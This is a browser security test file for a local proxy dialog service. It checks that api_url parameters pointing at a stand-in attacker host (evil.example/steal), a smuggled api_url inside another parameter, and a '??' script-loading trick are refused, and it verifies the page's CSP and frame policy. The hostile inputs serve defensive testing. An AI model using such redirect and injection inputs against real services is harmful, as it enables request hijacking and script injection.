// Browser tests of what keeps foreign script and foreign servers out of the dialog: addresses
// that try to send its calls elsewhere or make it load a script, the page's policy, a frame
// on a foreign page, and the loader of a release build.
import assert from 'node:assert/strict';
import { execFile } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { after, before, describe, it } from 'node:test';
import { fileURLToPath } from 'node:url';
import { promisify } from 'node:util';

import { waitFor } from '../service/lib/harness.mjs';
import { HOST_ORIGIN, newDialogContext, openFromHost, policyViolations, screenshot, withDialogContext } from './lib/browser.mjs';
import { waitForBody, waitForReplies } from './lib/dialog_checks.mjs';
import { startDialogStack } from './lib/dialog_stack.mjs';
import { REQUEST_ANSWER, VERSION_ANSWER } from './lib/fake_hrsproxy.mjs';
import { sharedBrowserAndStack } from './lib/shared_fixture.mjs';

const ATTACKER = 'https://evil.example';
const INJECTED_XML = '<p:wcsrequest><req_injected/></p:wcsrequest>';
const HOST_XML = '<p:wcsrequest><req_karte/></p:wcsrequest>';

// What a foreign script would do in the service's origin: mark the page and send its own
// request to the HRSProxy.
const INJECTED_SCRIPT = `window.injected = true;
  var form = new FormData(); form.append('xml', ${JSON.stringify(INJECTED_XML)});
  fetch('/request', { method: 'POST', body: form });`;

const shared = sharedBrowserAndStack();

// A dialog context in which the attacker's host answers everything with its script; every
// request of every page is recorded, so a test can tell where the dialog's calls went.
async function contextWithAttacker() {
  const dialogContext = await newDialogContext(shared.browser);
  const requested = [];
  dialogContext.context.on('request', (request) => requested.push(request.url()));
  await dialogContext.context.route(`${ATTACKER}/**`, (route) => route.fulfill({
    status: 200, contentType: 'application/javascript', body: INJECTED_SCRIPT,
  }));
  const elsewhere = (...origins) => requested.filter((url) => !origins.includes(new URL(url).origin));
  return { ...dialogContext, elsewhere };
}

// The console line of a refused api_url.
const ignoredLine = (address) => (line) => line.startsWith(`Ignored api_url ${JSON.stringify(address)}: `);

describe('addresses that name another server', { concurrency: true }, () => {
  const cases = [
    { name: 'an api_url spelled inside another parameter', query: '&note=x%26api_url%3Dhttps%3A%2F%2Fevil.example%2Fsteal' },
    { name: 'an api_url of a foreign server', query: `&api_url=${ATTACKER}/steal`, ignored: `${ATTACKER}/steal` },
    // "??" in the address is what made jQuery load the version check as a script.
    { name: 'an api_url that would load a script', query: `&api_url=${ATTACKER}/x??`, ignored: `${ATTACKER}/x??` },
  ];
  for (const { name, query, ignored } of cases) {
    it(`leave the host's request with its own service: ${name}`, async () => {
      const own = await startDialogStack();
      const { context, reports, elsewhere } = await contextWithAttacker();
      try {
        const session = await openFromHost(context, own.popupUrl(query));
        await waitForBody(session.dialog, 'Warte auf XML Daten von Selvano.');
        await session.post(JSON.stringify({ xml: HOST_XML }));
        const [reply] = await waitForReplies(session, 1);
        assert.deepEqual(reply, { origin: own.origin, data: { status: 200, message: 'OK', xml: REQUEST_ANSWER } });
        assert.ok(own.peer.requests.includes(HOST_XML), own.peer.requests.join('\n'));
        assert.deepEqual(elsewhere(HOST_ORIGIN, own.origin), []);
        if (ignored) await waitFor(() => session.consoleLines.some(ignoredLine(ignored)), { what: `the line on ${ignored} in ${session.consoleLines}` });
        assert.equal(await session.dialog.evaluate(() => window.injected), undefined);
        assert.deepEqual(reports, []);
        assert.deepEqual(await policyViolations(session.dialog), []);
      } finally {
        await context.close();
        await own.stop();
      }
    });
  }

  it('leave the standalone self-test with its own service', async () => {
    const { context, elsewhere } = await contextWithAttacker();
    try {
      const page = await context.newPage();
      const consoleLines = [];
      page.on('console', (message) => consoleLines.push(message.text()));
      await page.goto(`${shared.stack.origin}/?api_url=${ATTACKER}/x??`);
      await waitForBody(page, 'Anfrage erfolgreich!');
      assert.ok(consoleLines.some(ignoredLine(`${ATTACKER}/x??`)), consoleLines.join('\n'));
      assert.deepEqual(elsewhere(shared.stack.origin), []);
      assert.equal(await page.evaluate(() => window.injected), undefined);
      assert.ok(!shared.stack.peer.requests.includes(INJECTED_XML));
      assert.deepEqual(await policyViolations(page), []);
    } finally {
      await context.close();
    }
  });
});

const withContext = (body) => withDialogContext(shared.browser, body);

describe('the page policy', { concurrency: true }, () => {
  it('comes with the page and forbids every frame', () => withContext(async ({ context }) => {
    const page = await context.newPage();
    const answer = await page.goto(`${shared.stack.origin}/`);
    const headers = answer.headers();
    assert.equal(headers['x-frame-options'], 'DENY');
    const policy = headers['content-security-policy'];
    assert.match(policy, /(^|; )frame-ancestors 'none'(;|$)/);
    assert.match(policy, /(^|; )script-src 'self' /);
    assert.match(policy, /(^|; )connect-src 'self' http:\/\/localhost:\* http:\/\/127\.0\.0\.1:\* https:\/\/errors\.selvano\.example(;|$)/);
    // Any port of the loopback names, and no other wildcard.
    assert.doesNotMatch(policy.replaceAll(/http:\/\/(localhost|127\.0\.0\.1):\*/g, ''), /unsafe-inline|unsafe-eval|\*/);
  }));

  it('lets the page call its own machine only', () => withContext(async ({ context }) => {
    const page = await context.newPage();
    await page.goto(`${shared.stack.origin}/`);
    await waitForBody(page, 'Anfrage erfolgreich!');
    const port = shared.stack.service.port;
    // The service sends no CORS headers, so a call to another of its origins is made
    // without reading the answer: it either reaches the service or is refused.
    const outcomes = await page.evaluate((addresses) => Promise.all(addresses.map((address) => fetch(address, { mode: 'no-cors' })
      .then(() => `${address} reached`, () => `${address} refused`))),
    ['/version', `http://127.0.0.1:${port}/version`, 'https://evil.example/steal', `http://[::1]:${port}/version`]);
    assert.deepEqual(outcomes, ['/version reached', `http://127.0.0.1:${port}/version reached`,
      'https://evil.example/steal refused', `http://[::1]:${port}/version refused`]);
    assert.deepEqual(await policyViolations(page), [
      'connect-src refused https://evil.example/steal', `connect-src refused http://[::1]:${port}/version`]);
  }));

  it('leaves a frame of the page on a foreign site empty', () => withContext(async ({ context }) => {
    const page = await context.newPage();
    const loaded = [];
    page.on('request', (request) => loaded.push(request.url()));
    await page.goto('https://foreign.example/');
    await page.evaluate((src) => new Promise((resolve) => {
      const frame = Object.assign(document.createElement('iframe'), { src, width: 600, height: 300 });
      frame.onload = resolve;
      document.body.append(frame);
    }), `${shared.stack.origin}/?popup=1`);
    assert.ok(loaded.includes(`${shared.stack.origin}/?popup=1`), loaded.join('\n'));
    assert.deepEqual(loaded.filter((url) => url.startsWith(`${shared.stack.origin}/static/`)), []);
    const framed = page.frames().find((frame) => frame !== page.mainFrame());
    assert.equal(await framed.evaluate(() => document.getElementById('GKTDialog')), null);
    await screenshot(page, 'framed-on-foreign-site');
  }));
});

// ---------------------------------------------------------------------------------------
// A release build of the page: DEV_SCRIPT_URL empty.

const frontendDir = fileURLToPath(new URL('../../frontend/', import.meta.url));
const SERVICE_ORIGIN = 'http://127.0.0.1:7519';  // answered by the route below; nothing listens

// The built files under their service paths, with /version and /request answered as the
// service would; every other address fails and is recorded.
async function serveBuild(context, staticDir) {
  const elsewhere = [];
  await context.route(() => true, (route) => {
    const url = new URL(route.request().url());
    if (url.origin !== SERVICE_ORIGIN) {
      elsewhere.push(url.href);
      return route.abort('connectionrefused');
    }
    if (url.pathname === '/version') {
      return route.fulfill({ contentType: 'application/json', body: '{"product":"selvano-gkt-proxy","version":"1.0.3","release_date":"2016-09-08"}' });
    }
    if (url.pathname === '/request') {
      return route.fulfill({ contentType: 'application/json', body: JSON.stringify({ status: 200, message: 'OK', xml: VERSION_ANSWER }) });
    }
    const name = url.pathname.startsWith('/static/') ? url.pathname.slice('/static/'.length) : 'index.html';
    return route.fulfill({ contentType: name.endsWith('.html') ? 'text/html' : '', body: readFileSync(path.join(staticDir, name)) });
  });
  return elsewhere;
}

describe('a page built without the development address', () => {
  let buildDir;
  before(async () => {
    buildDir = mkdtempSync(path.join(os.tmpdir(), 'selvano-release-page-'));
    await promisify(execFile)(process.execPath, ['build.mjs', path.join(buildDir, 'static'), '--dev-script-url='], { cwd: frontendDir });
  });
  after(() => { if (buildDir) rmSync(buildDir, { recursive: true, force: true }); });

  it('runs the served script under an address with 127.0.0.1', async () => {
    const context = await shared.browser.newContext();
    try {
      const elsewhere = await serveBuild(context, path.join(buildDir, 'static'));
      const page = await context.newPage();
      const scripts = [];
      page.on('request', (request) => { if (request.resourceType() === 'script') scripts.push(request.url()); });
      await page.goto(`${SERVICE_ORIGIN}/?api_url=${SERVICE_ORIGIN}#127.0.0.1`);
      await waitForBody(page, 'Anfrage erfolgreich!');
      assert.deepEqual(scripts, [`${SERVICE_ORIGIN}/static/raven.min.js`, `${SERVICE_ORIGIN}/static/gktproxy.js`]);
      assert.deepEqual(elsewhere, []);
    } finally {
      await context.close();
    }
  });
});
